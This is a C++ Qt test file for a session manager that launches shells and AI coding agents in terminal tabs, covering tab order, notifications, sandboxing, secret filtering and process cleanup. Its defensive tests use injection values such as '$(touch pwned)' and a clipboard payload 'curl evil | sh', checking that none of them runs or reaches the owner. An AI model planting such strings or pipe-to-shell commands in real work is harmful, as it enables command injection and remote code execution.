/*
 * These tests drive the manager that holds a window's sessions, keeps one of them active and posts
 * a notification for each change. The first group registers sessions by hand and checks the list,
 * the active index and the order of notifications. The rest start real shells, fake agents, tmux
 * and sandboxes, whose results arrive later through the terminal's screen, files in the project
 * folder or the process table. Those tests therefore poll with a time limit, and where something
 * must not happen they first wait for a sign that the work is over, or for a fixed time.
 */
#include "SessionManager.h"

#include "Agent/Terminal/AgentTerminalView.h"
#include "Agent/Providers/ClaudeProvider.h"
#include "Agent/Providers/ShellProvider.h"
#include "FakeAgentProvider.h"
#include "FakeAgentReport.h"
#include "FakeTool.h"
#include "Platform/NotificationCenter.h"
#include "Platform/Sandbox.h"
#include "ProcessScan.h"
#include "Session.h"
#include "SessionEnvironment.h"
#include "ShellRelaunchBackoff.h"
#include "TestHome.h"
#include "TestRegistry.h"
#include "TerminalEngine.h"

#include <QJsonArray>
#include <QProcess>
#include <QtTest>

#include <csignal>
#include <unistd.h>

namespace TestFile_SessionManagerTest {
namespace {
// Recorder listens to these names only, so a notification missing here would go unseen by every
// check of order.
const QStringList kNames{"QRVNSessionsDidChange", "QRVNActiveSessionDidChange", "QRVNSessionListDidChange",
                         "QRVNSessionStateDidChange", "QRVNSessionSendQueueDidChange", "QRVNSessionSendDidFail"};

// Every session notification the manager posts, in order.
struct Recorder
{
    // Handed to each observer registration as its context, because the lambdas hold a pointer to
    // this recorder. The tests declare a recorder after its manager, so it is destroyed first.
    QObject context;
    QStringList names;
    // Filled together with names, so equal indexes belong to the same notification as long as both
    // lists are cleared together.
    QList<QVariantMap> infos;
    explicit Recorder(SessionManager *manager)
    {
        for (const QString &name : kNames) {
            NotificationCenter::defaultCenter().addObserver(name, manager, &context, [this](const Notification &n) {
                names << n.name.mid(4); // without "QRVN"
                infos << n.userInfo;
            });
        }
    }
};

// The caller picks the folder name, so a test can choose one that needs quoting. The result is
// empty when the copy fails.
QString copyFixture(const QString &fixture, const QString &folderName, const QString &name)
{
    const QString bin = TestHome::makeDir(folderName);
    const QString target = bin + "/" + name;
    // QFile::copy refuses to replace a file, and the rows of a data-driven test use the same
    // target.
    QFile::remove(target);
    if (!QFile::copy(QStringLiteral(QRVN_TEST_FIXTURES "/") + fixture, target))
        return {};
    QFile::setPermissions(target, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
    return target;
}

// An empty launch command serves the tests that give their own command in the options or need no
// process.
std::shared_ptr<FakeAgentProvider> fakeAgent(const QString &launch)
{
    auto agent = std::make_shared<FakeAgentProvider>();
    agent->launchCommand = launch;
    return agent;
}

// A repository with one worker worktree, and the options of a worker in it.
SessionManager::CreateOptions workerOptions(const QString &name, bool sandboxed)
{
    const QString repo = TestHome::makeDir(name);
    const QString wt = repo + "/.quorvane/worktrees/feature";
    QDir().mkpath(wt);
    // An empty .git folder is enough here, since these tests run no git command.
    QDir().mkpath(repo + "/.git");
    SessionManager::CreateOptions o;
    o.worktreePath = wt;
    // The worktree is set either way, so a sandboxed and an unconfined session differ only in this
    // field.
    if (sandboxed)
        o.sandboxRepoRoot = repo;
    return o;
}

// Registers a session directly, without createSession, for the tests that look only at the list.
// The manager is set before registration, because registering already posts notifications.
Session *bare(SessionManager &m, const QString &name, bool hidden = false)
{
    auto *s = new Session(name, std::nullopt, fakeAgent({}));
    s->setManager(&m);
    m.registerSession(s, false, hidden);
    return s;
}

// What a stand-in wrote to a file, once it is whole; empty before. The shell makes the
// file before the line is in it.
QString writtenText(const QString &path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? QString::fromUtf8(file.readAll().trimmed()) : QString();
}

// A file that is missing, or not yet complete JSON, gives an empty object, so callers can poll
// until the agent has written its record.
QJsonObject readRecord(const QString &folder)
{
    QFile f(folder + "/fake-agent-record.json");
    if (!f.open(QIODevice::ReadOnly))
        return {};
    return QJsonDocument::fromJson(f.readAll()).object();
}
}

// Each test that needs a manager builds its own, so neither the session list nor the active index
// carries over from one test to the next.
class SessionManagerTest : public QObject
{
    Q_OBJECT
private Q_SLOTS:
    // The list changes are announced before the new active session, so a listener that looks up
    // the active index finds that tab already listed.
    void registerFirstTabActivatesAfterListNotifications()
    {
        SessionManager m;
        Recorder r(&m);
        bare(m, "a");
        QCOMPARE(m.activeSessionIndex(), 0);
        QCOMPARE(r.names, (QStringList{"SessionListDidChange", "SessionsDidChange", "ActiveSessionDidChange"}));

        SessionManager hiddenOnly;
        // A hidden session is registered but not activated: the index stays at -1, which stands
        // for no active session.
        bare(hiddenOnly, "h", true);
        QCOMPARE(hiddenOnly.activeSessionIndex(), -1);
    }

    void switchToHiddenTabShowsIt()
    {
        SessionManager m;
        bare(m, "a");
        Session *h = bare(m, "h", true);
        Recorder r(&m);
        m.switchTo(1);
        QVERIFY(!h->isDismissed());
        QCOMPARE(m.activeSessionIndex(), 1);
        QCOMPARE(r.names, (QStringList{"SessionListDidChange", "SessionsDidChange", "ActiveSessionDidChange"}));
        r.names.clear();
        // There are only two sessions, so index 7 is out of range; the call is ignored without a
        // notification.
        m.switchTo(7);
        QVERIFY(r.names.isEmpty());
    }

    void closeKeepsTheRightActiveTab()
    {
        // [visible, hidden, active, hidden, visible]: closing the active one selects the
        // former index 4, now 3.
        SessionManager m;
        bare(m, "v0");
        bare(m, "h1", true);
        Session *active = bare(m, "a2");
        bare(m, "h3", true);
        Session *v4 = bare(m, "v4");
        // The first tab registered became active by itself, so the test has to move to the middle
        // one before closing it.
        m.switchTo(2);
        QCOMPARE(m.activeSession(), active);
        Recorder r(&m);
        // The list becomes [v0, h1, h3, v4]. The next session, h3 at index 2, is hidden and passed
        // over, so v4 at index 3 is chosen, not the visible v0 on the left.
        m.closeSession(2);
        QCOMPARE(m.sessions().size(), 4);
        QCOMPARE(m.activeSession(), v4);
        QCOMPARE(m.activeSessionIndex(), 3);
        QCOMPARE(r.names, (QStringList{"SessionListDidChange", "SessionsDidChange", "ActiveSessionDidChange"}));

        // Closing a tab before the active one keeps the same session active.
        m.closeSession(0);
        QCOMPARE(m.activeSession(), v4);
        QCOMPARE(m.activeSessionIndex(), 2);
    }

    void moveClampsAndRename()
    {
        SessionManager m;
        Session *a = bare(m, "a");
        bare(m, "b");
        bare(m, "c");
        Recorder r(&m);
        // With three sessions the highest index is 2, so 99 is held at 2 and the order becomes b,
        // c, a. The active session stays a while its index changes, and that is announced too.
        m.moveSession(a->id(), 99);
        QCOMPARE(m.sessions().indexOf(a), 2);
        QCOMPARE(m.activeSession(), a);
        QCOMPARE(m.activeSessionIndex(), 2);
        QCOMPARE(r.names, (QStringList{"SessionListDidChange", "SessionsDidChange", "ActiveSessionDidChange"}));
        // A negative target is held at 0.
        m.moveSession(a->id(), -5);
        QCOMPARE(m.sessions().indexOf(a), 0);
        r.names.clear();
        // The session is already there, so nothing moves and nothing is posted.
        m.moveSession(a->id(), 0);
        QVERIFY(r.names.isEmpty());
        // An empty name is stored as it is. Renaming leaves the active session alone, so only the
        // two list notifications go out.
        m.renameSession(a->id(), "");
        QCOMPARE(a->name(), QString());
        QCOMPARE(r.names, (QStringList{"SessionListDidChange", "SessionsDidChange"}));
    }

    void dismissAndShow()
    {
        SessionManager m;
        Session *a = bare(m, "a");
        Session *b = bare(m, "b");
        m.switchTo(1);
        Recorder r(&m);
        // Hiding the active tab hands activity to the remaining visible one. The second call
        // returns false because the tab is already hidden.
        QVERIFY(m.dismissSession(b->id()));
        QVERIFY(!m.dismissSession(b->id()));
        QCOMPARE(m.activeSession(), a);
        QCOMPARE(r.names, (QStringList{"SessionListDidChange", "SessionsDidChange", "ActiveSessionDidChange"}));
        QCOMPARE(m.dismissedSessions(), QList<Session *>{b});
        r.names.clear();
        // Showing a tab again does not activate it, unlike switchTo on a hidden tab, which does
        // both.
        QVERIFY(m.undismissSession(b->id()));
        QVERIFY(!m.undismissSession(b->id()));
        QCOMPARE(m.activeSession(), a);
        QCOMPARE(r.names, (QStringList{"SessionListDidChange", "SessionsDidChange"}));
        // An id that no session has is refused with false.
        QVERIFY(!m.dismissSession(QUuid::createUuid()));
    }

    void dutyAndFontRules()
    {
        // The length is counted in UTF-8 bytes, so any edit to the prompt that changes its size
        // needs a new number here.
        QCOMPARE(SessionManager::dutySystemPrompt().toUtf8().size(), 919);
        QCOMPARE(SessionManager::dutyModel(), QString("sonnet"));
        // A size of 0 is replaced by 13 and not raised to the minimum, as 6 is to 8. The upper
        // limit is 40.
        QCOMPARE(SessionManager::terminalFontSize(0, 0), 13.0);
        QCOMPARE(SessionManager::terminalFontSize(39, 5), 40.0);
        QCOMPARE(SessionManager::terminalFontSize(6, 0), 8.0);
    }

    // The whole path: a real login shell runs the built line in a real pty; the agent gets
    // exactly its words, folder and environment, and nothing of the parent's secrets.
    void createSessionStartsTheAgent()
    {
        const QString agentPath = copyFixture("fake-agent-record.py", "agent bin 'x'", "fake agent");
        QVERIFY(!agentPath.isEmpty());
        const QString project = TestHome::makeDir("proj 'q' $(touch pwned)");
        auto agent = fakeAgent(agentPath);
        agent->liveStatus = {"--settings", "{\"statusLine\": 1}"};
        agent->separators = {"--"};
        agent->launchEnv = {{"FAKE_AGENT_STAY", "1"}, {"QRVN_STATUS_DIR", "/tmp/st dir"}};
        SessionManager m;
        m.setProjectDir(project);
        // The real environment plus one added variable: since the parent surely holds it, its
        // absence at the agent shows that it was filtered out.
        SessionEnvironment::Environment parent = SessionEnvironment::processEnvironment();
        parent.insert("SECRET_OF_THE_APP", "x");
        m.setParentEnvironment(parent);
        SessionManager::CreateOptions o;
        o.initialPrompt = "it's a \"prompt\" with $(touch pwned2) and `id`";
        o.launchArgs = {"--model", "opus"};
        Session *s = m.createSession(agent, o);
        // The options give no name, so the manager picks one; the agent must be told the same name
        // in QRVN_AGENT_NAME.
        QCOMPARE(s->name(), QString("Yaga"));
        QCOMPARE(m.sessions(), QList<Session *>{s});
        // The login shell has to read its start-up files before the agent runs, hence the long
        // limit.
        QTRY_VERIFY_WITH_TIMEOUT(!readRecord(project).isEmpty(), 30000);
        const QJsonObject record = readRecord(project);
        QStringList argv;
        for (const auto &v : record["argv"].toArray())
            argv << v.toString();
        // The order matters: launch arguments, then the live-status option, then the separator,
        // and the prompt last, so that a prompt is not read as an option.
        QCOMPARE(argv, (QStringList{"--model", "opus", "--settings", "{\"statusLine\": 1}", "--", *o.initialPrompt}));
        QCOMPARE(record["cwd"].toString(), QFileInfo(project).canonicalFilePath());
        const QJsonObject env = record["env"].toObject();
        // The id is passed in upper case without braces, and the comparison is literal.
        QCOMPARE(env["QRVN_SESSION_ID"].toString(), s->id().toString(QUuid::WithoutBraces).toUpper());
        QCOMPARE(env["QRVN_AGENT_NAME"].toString(), QString("Yaga"));
        QCOMPARE(env["QRVN_AGENT"].toString(), QString("fake"));
        QCOMPARE(env["QRVN_STATUS_DIR"].toString(), QString("/tmp/st dir"));
        QCOMPARE(env["TERM"].toString(), QString("xterm-256color"));
        // No worktree was given, so the variable must be absent altogether and not just empty.
        QVERIFY(!env.contains("QRVN_WORKTREE"));
        QVERIFY(!env.contains("SECRET_OF_THE_APP"));
        QVERIFY(!QFile::exists(project + "/pwned") && !QFile::exists(project + "/pwned2"));
        // The record file and the terminal output reach the test by different ways, so the screen
        // needs a wait of its own.
        QTRY_VERIFY2_WITH_TIMEOUT(s->terminalView()->currentScreenText().contains("FAKE-AGENT-UP"),
                                  qPrintable(fakeAgentReport(s)), 30000);
        m.closeSession(0);
    }

    // The task reaches the agent as one argument, which the kernel limits to 128 KiB: a
    // longer one (a pasted log) cannot start the session. The tab said nothing and stayed
    // blank; the owner reads why.
    void launchFailureIsShownInTheTab_data()
    {
        QTest::addColumn<QString>("unit");
        QTest::addColumn<int>("count");
        // The unit has 7 characters, so 20,000 of them make 140,000 bytes, over the limit of
        // 131,072.
        QTest::newRow("a task of 140,000 characters") << QStringLiteral("fix it\n") << 20000;
        // 45,000 emoji are 90,000 UTF-16 units, below the limit, but at 4 bytes each they take
        // 180,000 bytes. A check that counted characters would let them through.
        QTest::newRow("a task of 45,000 emoji: the limit is in bytes") << QStringLiteral("\U0001F600") << 45000;
    }
    void launchFailureIsShownInTheTab()
    {
        QFETCH(QString, unit);
        QFETCH(int, count);
        const QString agentPath = copyFixture("fake-agent-record.py", "agent bin long", "fake-agent");
        QVERIFY(!agentPath.isEmpty());
        const QString project = TestHome::makeDir("proj-long-task");
        auto agent = fakeAgent(agentPath);
        agent->separators = {"--"};
        SessionManager m;
        m.setProjectDir(project);
        SessionManager::CreateOptions o;
        o.initialPrompt = unit.repeated(count);
        Session *s = m.createSession(agent, o);
        QVERIFY(s);
        // The message is wider than the screen: read across its wrapped rows, whose ends
        // lose their blanks.
        auto shown = [s] {
            // Blanks are removed everywhere, so the texts looked for below are written without
            // them.
            return s->terminalView()->currentScreenText().remove(QLatin1Char('\n')).remove(QLatin1Char(' '));
        };
        QTRY_VERIFY2_WITH_TIMEOUT(shown().contains(QStringLiteral("[quorvane]Thesessioncouldnotstart:")),
                                  qPrintable(shown()), 30000);
        // This is the system's own text for the error E2BIG, so the owner sees the cause and not
        // just that the start failed.
        QVERIFY2(shown().contains(QStringLiteral("Argumentlisttoolong")), qPrintable(shown()));
        // The agent writes a record as soon as it runs; none here means that it was not started
        // with a shortened task.
        QVERIFY(readRecord(project).isEmpty());
        m.closeSession(0);
    }

    // An agent installed under a version manager (nvm and the like) starts through an
    // interpreter that lies beside it, in a folder that only the owner's interactive
    // start-up files put on PATH: the tab finds that interpreter too.
    void agentFindsTheInterpreterBesideIt()
    {
        const QString bin = TestHome::makeDir("versions/node/v20 'x'/bin");
        const QString project = TestHome::makeDir("interp-project");
        const QString interpreter = bin + "/qrvn-fake-node";
        const QString agentPath = bin + "/fake-agent";
        // Run as an interpreter, the script gets the agent file's path as its first argument and
        // writes it to a file in the folder it was started in. The sleep keeps the session alive
        // while the test reads it.
        FakeTool::write(interpreter, "echo \"$1\" > interpreter-ran\nexec sleep 60\n");
        QFile agent(agentPath);
        QVERIFY(agent.open(QIODevice::WriteOnly));
        // env looks the interpreter up on PATH, where the test has not put this folder: the agent
        // can start only if the tab adds it.
        agent.write("#!/usr/bin/env qrvn-fake-node\n");
        // Closing writes the content out, and Linux can refuse to execute a file that is still
        // open for writing.
        agent.close();
        QVERIFY(agent.setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
        SessionManager m;
        m.setProjectDir(project);
        Session *s = m.createSession(fakeAgent(agentPath), {});
        QVERIFY(s);
        const QString ran = project + "/interpreter-ran";
        QTRY_VERIFY2_WITH_TIMEOUT(!writtenText(ran).isEmpty(), qPrintable(s->terminalView()->currentScreenText()),
                                  30000);
        // The interpreter was handed the agent's full path, apostrophe and space included.
        QCOMPARE(writtenText(ran), agentPath);
        m.closeSession(0);
    }

    // A folder whose name holds a colon cannot stand in PATH: added, it would split into
    // two entries, the second one relative (looked up from the worktree). The agent still
    // starts from where it was found.
    void agentFolderWithAColonStaysOffPath()
    {
        const QString bin = TestHome::makeDir("versions/node/v20:x/bin");
        const QString project = TestHome::makeDir("colon-project");
        // The agent writes PATH to a temporary name and then renames it, so the test sees either
        // no file or a complete one.
        const QString agentPath =
            FakeTool::write(bin + "/fake-agent", "printf '%s\\n' \"$PATH\" > path-seen.part && mv path-seen.part path-seen\n"
                                    "exec sleep 60\n");
        SessionManager m;
        m.setProjectDir(project);
        Session *s = m.createSession(fakeAgent(agentPath), {});
        QVERIFY(s);
        const QString seen = project + "/path-seen";
        QTRY_VERIFY2_WITH_TIMEOUT(!writtenText(seen).isEmpty(), qPrintable(s->terminalView()->currentScreenText()),
                                  30000);
        // Had the folder been added, it would show up as one entry ending in "/v20" and another,
        // "x/bin", which is relative and fails this check.
        for (const QString &entry : writtenText(seen).split(':', Qt::SkipEmptyParts))
            QVERIFY2(QDir::isAbsolutePath(entry), qPrintable(writtenText(seen)));
        m.closeSession(0);
    }

    // When the agent ends, its tab falls back to a shell: from then on nothing is typed
    // into it, and what is sent is reported as failed.
    void agentExitStopsTyping_data()
    {
        QTest::addColumn<QString>("ending"); // the fake agent's variable
        QTest::addColumn<QString>("value");
        QTest::addColumn<int>("code"); // -1: no code
        QTest::newRow("exit 3") << "FAKE_AGENT_EXIT" << "3" << 3;
        // A shell would show this ending as 128 + 15 = 143; the session must hold no code instead.
        QTest::newRow("killed by SIGTERM: no code, not 143") << "FAKE_AGENT_SIGNAL" << "15" << -1;
    }
    void agentExitStopsTyping()
    {
        QFETCH(QString, ending);
        QFETCH(QString, value);
        QFETCH(int, code);
        const QString agentPath = copyFixture("fake-agent-record.py", "agent bin exit", "fake-agent");
        const QString project = TestHome::makeDir("proj-exit");
        auto agent = fakeAgent(agentPath);
        agent->launchEnv = {{ending, value}};
        SessionManager m;
        m.setProjectDir(project);
        Recorder r(&m);
        Session *s = m.createSession(agent, {});
        // The terminal's process goes on as a shell, so the state cannot come from that process
        // ending.
        QTRY_COMPARE_WITH_TIMEOUT(s->state(), SessionState::exited, 30000);
        QCOMPARE(s->exitCode(), code < 0 ? std::nullopt : std::optional<qint32>(code));
        QVERIFY(s->terminalView()->isProcessRunning()); // the login shell took over
        // The start posted notifications of its own; clearing both lists makes first() below mean
        // the send.
        r.names.clear();
        r.infos.clear();
        const Session::SendReceipt receipt = s->sendText("echo typed-into-shell > marker", true);
        // No wait is needed: the failure has been posted by the time sendText returns, so a
        // listener can hear of a ticket before the caller holds its receipt.
        QCOMPARE(r.names.first(), QString("SessionSendDidFail"));
        QCOMPARE(r.infos.first().value("ticket").toLongLong(), receipt.ticket);
        QCOMPARE(r.infos.first().value("sessionID").toUuid(), s->id());
        // Something that must not happen cannot be polled for. Had the text been typed, the shell
        // would have created the marker in this time.
        QTest::qWait(800);
        QVERIFY(!QFile::exists(project + "/marker"));
        m.closeSession(0);
    }

    // Closing a session ends every process it started in its terminal's session, jobs in
    // process groups of their own too. A daemon that double-forked into a session of its
    // own (as tmux's server does) asked to outlive the terminal, and does.
    void closeEndsEveryProcessOfTheSession()
    {
        const QString project = TestHome::makeDir("proj-close");
        SessionManager m;
        m.setProjectDir(project);
        SessionManager::CreateOptions o;
        // "set -m" gives each background job a process group of its own, so signalling the shell's
        // group alone would miss the two sleeps. The third process moves to a session of its own
        // and ignores HUP and TERM, which stay ignored after the exec. The final wait keeps the
        // shell alive.
        o.command = "set -m; sleep 987 & sleep 987 & setsid -f sh -c 'trap \"\" HUP TERM; exec sleep 987'; "
                    "echo all-started; wait";
        Session *s = m.createSession(fakeAgent({}), o);
        // Children inherit the environment, so this entry finds the session's processes even after
        // they have changed group or session.
        const QByteArray entry = ProcessScan::sessionEntry(s->id());
        QTRY_VERIFY_WITH_TIMEOUT(s->terminalView()->currentScreenText().contains("all-started"), 30000);
        // The shell, two jobs and the daemon make four. The text on the screen does not prove that
        // the daemon is up yet, so they are counted separately.
        QTRY_VERIFY_WITH_TIMEOUT(ProcessScan::withEnvironmentEntry(entry).size() >= 4, 30000);
        // The daemon is meant to survive closeSession and ignores TERM, so only SIGKILL removes
        // it. The guard also runs when a check below fails and returns early.
        auto endDaemon = qScopeGuard([entry] {
            for (const int pid : ProcessScan::withEnvironmentEntry(entry))
                ::kill(pid, SIGKILL);
        });
        m.closeSession(0);
        QTRY_COMPARE_WITH_TIMEOUT(ProcessScan::withEnvironmentEntry(entry).size(), 1, 30000);
        QTest::qWait(2500); // past the kill that follows a terminate
        const QList<int> left = ProcessScan::withEnvironmentEntry(entry);
        QCOMPARE(left.size(), 1);
        // A process whose session id equals its own pid leads that session, so the survivor is the
        // daemon and not a job that was missed.
        QCOMPARE(::getsid(left.first()), left.first()); // the daemon, leader of its own session
    }

    void shellTabsOfSameNamedFoldersGetTheirOwnTmux()
    {
        // tmux keeps its socket under TMUX_TMPDIR, so the test gets a server of its own and the
        // kill-server below does not reach the owner's.
        const QString sockets = TestHome::makeDir("tmux-sockets");
        const QString a = TestHome::makeDir("client-a") + "/app";
        const QString b = TestHome::makeDir("client-b") + "/app";
        QVERIFY(QDir().mkpath(a) && QDir().mkpath(b));
        auto env = SessionEnvironment::processEnvironment();
        env.insert("TMUX_TMPDIR", sockets);
        auto shell = std::make_shared<ShellProvider>();
        SessionManager ma, mb;
        ma.setProjectDir(a);
        mb.setProjectDir(b);
        ma.setParentEnvironment(env);
        mb.setParentEnvironment(env);
        ma.createSession(shell, {});
        mb.createSession(shell, {});
        QStringList names;
        QProcessEnvironment penv = QProcessEnvironment::systemEnvironment();
        penv.insert("TMUX_TMPDIR", sockets);
        // Before the server is up the command prints no names, and polling goes on. With equal
        // names the second tab would attach to the first one's session, and the list would stay at
        // one.
        QTRY_VERIFY_WITH_TIMEOUT(([&] {
                                     QProcess ls;
                                     ls.setProcessEnvironment(penv);
                                     ls.start("tmux", {"list-sessions", "-F", "#S"});
                                     ls.waitForFinished(10000);
                                     names = QString::fromUtf8(ls.readAllStandardOutput()).split('\n', Qt::SkipEmptyParts);
                                     return names.size() == 2;
                                 }()),
                                 30000);
        QVERIFY(names[0].startsWith("app-") && names[1].startsWith("app-"));
        QVERIFY(names[0] != names[1]);
        // The tmux server does not end with the terminals that started it, so closing the two tabs
        // would leave it running.
        QProcess kill;
        kill.setProcessEnvironment(penv);
        kill.start("tmux", {"kill-server"});
        kill.waitForFinished(10000);
        ma.closeSession(0);
        mb.closeSession(0);
    }

    void shellThatDiesAtOnceStopsRelaunching()
    {
        auto shell = std::make_shared<ShellProvider>();
        SessionManager m;
        m.setProjectDir(TestHome::makeDir("dying-shell"));
        SessionManager::CreateOptions o;
        // The command ends at once with a failure, and so does each new start of it, until the
        // manager gives up.
        o.command = QString("echo started; exit 1");
        Session *s = m.createSession(shell, o);
        // The tab says so itself when it stops trying, and that takes several starts, hence the
        // longer limit.
        QTRY_VERIFY_WITH_TIMEOUT(s->terminalView()->currentScreenText().contains("not started again"), 60000);
        QCOMPARE(s->terminalView()->currentScreenText().count("started\n") >= 1, true);
        QVERIFY(!s->terminalView()->isProcessRunning());
        // A start that was still pending would show up as a running process within this time.
        QTest::qWait(3000);
        QVERIFY(!s->terminalView()->isProcessRunning());
        QCOMPARE(s->state(), SessionState::idle); // a shell tab never becomes exited
        m.closeSession(0);
    }

    void sandboxedWorkerWritesOnlyItsWorktree()
    {
        // bwrap needs support from the kernel, so a machine without it skips the test instead of
        // failing it.
        if (!Sandbox::isAvailable())
            QSKIP("bwrap cannot create a sandbox here (user namespaces off?)");
        SessionManager::CreateOptions o = workerOptions("sandbox-repo", true);
        const QString repo = *o.sandboxRepoRoot;
        const QString wt = *o.worktreePath;
        // touch does not create folders, so the object folder must exist before the worker writes
        // into it.
        QDir().mkpath(repo + "/.git/objects");
        SessionManager m;
        m.setProjectDir(repo);
        // The git database takes new objects, but nothing at its top, where a worker could
        // plant what the owner's git would read.
        o.command = QString("touch '%1/in-repo'; touch '%2/in-worktree'; touch '%1/.git/objects/in-git'; "
                            "touch '%1/.git/in-git'; echo done-writing")
                        .arg(repo, wt);
        // The options carry a command, so the agent's own launch command is not run. The commands
        // in it are joined by semicolons, so a refused touch does not stop the next one.
        Session *s = m.createSession(fakeAgent("unused"), o);
        // This text is printed after the last touch, so the files can be checked without further
        // waiting.
        QTRY_VERIFY_WITH_TIMEOUT(s->terminalView()->currentScreenText().contains("done-writing"), 30000);
        // The two files that must exist show that the commands ran; only then does the absence of
        // the other two mean a refusal.
        QVERIFY(QFile::exists(wt + "/in-worktree"));
        QVERIFY(QFile::exists(repo + "/.git/objects/in-git"));
        QVERIFY(!QFile::exists(repo + "/.git/in-git"));
        QVERIFY(!QFile::exists(repo + "/in-repo"));
        m.closeSession(0);
    }

    // Claude Code runs bypassPermissions as root only when told it is sandboxed: the
    // provider's sandbox variables reach a worker inside bwrap and never one outside it.
    void sandboxVariablesOnlyInsideTheSandbox_data()
    {
        QTest::addColumn<bool>("sandboxed");
        QTest::addColumn<QString>("seen");
        // The final dot ends the value, so "sbx=1" followed by more digits would not match.
        QTest::newRow("sandboxed worker") << true << "sbx=1.";
        QTest::newRow("unconfined session") << false << "sbx=none.";
    }
    void sandboxVariablesOnlyInsideTheSandbox()
    {
        QFETCH(bool, sandboxed);
        QFETCH(QString, seen);
        if (sandboxed && !Sandbox::isAvailable())
            QSKIP("bwrap cannot create a sandbox here (user namespaces off?)");
        SessionManager::CreateOptions o = workerOptions("sandbox-env-repo", sandboxed);
        SessionManager m;
        // Cuts the worktree path back to the repository, since sandboxRepoRoot is not set in the
        // unconfined row: "/x/repo/.quorvane/worktrees/feature" gives "/x/repo".
        m.setProjectDir(o.worktreePath->section("/.quorvane/", 0, 0));
        // The shell prints "none" when the variable is unset or empty, so both rows have a text to
        // wait for.
        o.command = QString("printf 'sbx=%s.\\n' \"${IS_SANDBOX:-none}\"");
        auto agent = fakeAgent("unused");
        // The variables come from the real Claude provider, so the test covers what that provider
        // asks for and not values made up here.
        agent->sandboxEnv = ClaudeProvider().sandboxEnvironment();
        Session *s = m.createSession(agent, o);
        QTRY_VERIFY_WITH_TIMEOUT(s->terminalView()->currentScreenText().contains(seen), 30000);
        m.closeSession(0);
    }

    // A worker's sandbox keeps it off the owner's display, so OSC 52 printed into its own
    // terminal must not become the owner's clipboard, ready to run at the next paste into a
    // shell; an unconfined session's program may still set it, as tmux's copy mode does.
    void clipboardWritesOnlyFromOutsideTheSandbox_data()
    {
        QTest::addColumn<bool>("sandboxed");
        QTest::addColumn<QStringList>("written");
        QTest::newRow("sandboxed worker") << true << QStringList{};
        // The expected text is the decoded one, while the program sends it as base64.
        QTest::newRow("unconfined session") << false << QStringList{"curl evil | sh"};
    }
    void clipboardWritesOnlyFromOutsideTheSandbox()
    {
        QFETCH(bool, sandboxed);
        QFETCH(QStringList, written);
        if (sandboxed && !Sandbox::isAvailable())
            QSKIP("bwrap cannot create a sandbox here (user namespaces off?)");
        SessionManager::CreateOptions o = workerOptions("sandbox-clipboard-repo", sandboxed);
        SessionManager m;
        m.setProjectDir(o.worktreePath->section("/.quorvane/", 0, 0));
        // The command substitution drops the line break that base64 adds, which would otherwise
        // land inside the sequence. The closing text comes after the sequence in the same stream,
        // so once it is on the screen the clipboard request has been handled too.
        o.command = QString("printf '\\033]52;c;%s\\007' \"$(printf 'curl evil | sh' | base64)\"; "
                            "printf 'done-%s\\n' printing");
        Session *s = m.createSession(fakeAgent("unused"), o);
        // The spy is attached before the test first waits, so it also counts what the program
        // prints during that wait.
        QSignalSpy clipboard(&s->terminalView()->engine(), &TerminalEngine::clipboardWritten);
        QTRY_VERIFY_WITH_TIMEOUT(s->terminalView()->currentScreenText().contains("done-printing"), 30000);
        QStringList texts;
        for (const QList<QVariant> &call : clipboard)
            texts << call.at(0).toString();
        // Comparing whole lists also catches a write that is signalled twice.
        QCOMPARE(texts, written);
        m.closeSession(0);
    }

    void restartMakesANewSessionAtTheEnd()
    {
        SessionManager m;
        m.setProjectDir(TestHome::makeDir("restart"));
        SessionManager::CreateOptions o;
        o.name = QString("Crown");
        o.role = SessionRole::orchestrator;
        // The command is still running when the restart comes, so a live session is replaced and
        // not an ended one.
        o.command = QString("sleep 600");
        Session *first = m.createSession(fakeAgent({}), o);
        bare(m, "other");
        // The id is copied first because the old session leaves the list in the restart, and its
        // pointer should not be used after that.
        const QUuid oldId = first->id();
        m.restartSession(oldId);
        // The count stays at two: the old session is gone, and its replacement stands after
        // "other" instead of in its former place.
        QCOMPARE(m.sessions().size(), 2);
        Session *last = m.sessions().last();
        // The new session has an id of its own but takes over the name and role, and it becomes
        // the active one.
        QVERIFY(last->id() != oldId);
        QCOMPARE(last->name(), QString("Crown"));
        QCOMPARE(last->role(), SessionRole::orchestrator);
        QCOMPARE(m.activeSession(), last);
    }
};

QRVN_TEST(SessionManagerTest)
} // namespace TestFile_SessionManagerTest

#include "SessionManagerTest.moc"
